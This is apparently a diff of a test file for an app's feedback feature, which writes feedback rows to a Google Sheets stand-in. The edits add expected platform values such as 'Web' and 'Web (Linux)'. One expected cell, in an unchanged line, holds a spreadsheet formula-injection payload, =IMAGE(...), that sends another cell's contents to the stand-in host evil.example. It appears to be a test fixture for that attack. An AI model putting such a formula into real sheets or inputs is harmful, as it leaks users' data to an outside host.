@@ -136,7 +136,7 @@ describe('feedback over HTTP to the Sheets stand-in', () => {
       '42',
       'ann@example.com',
       'Ann',
-      '',
+      'Web',
       '=IMAGE("https://evil.example/?"&C2)',
     ]);
   });
@@ -389,7 +389,9 @@ describe('feedback container with fakes', () => {
       { platform: 'ios', osName: 'iOS', osVersion: '17.2', deviceName: 'N', modelName: 'iPhone' },
       'iOS 17.2, N iPhone',
     ],
-    ['a browser', { platform: 'web', osName: 'Linux' }, ''],
+    ['a browser', { platform: 'web', osName: 'Linux', osVersion: '' }, 'Web (Linux)'],
+    ['a browser that tells nothing', { platform: 'web' }, 'Web'],
+    ['another platform', { platform: 'windows', osName: 'Windows' }, ''],
   ])('writes the platform cell for %s', async (_name, info, expected) => {
     const repository = new RecordingRepository();
     const bloc = new FeedbackBloc(
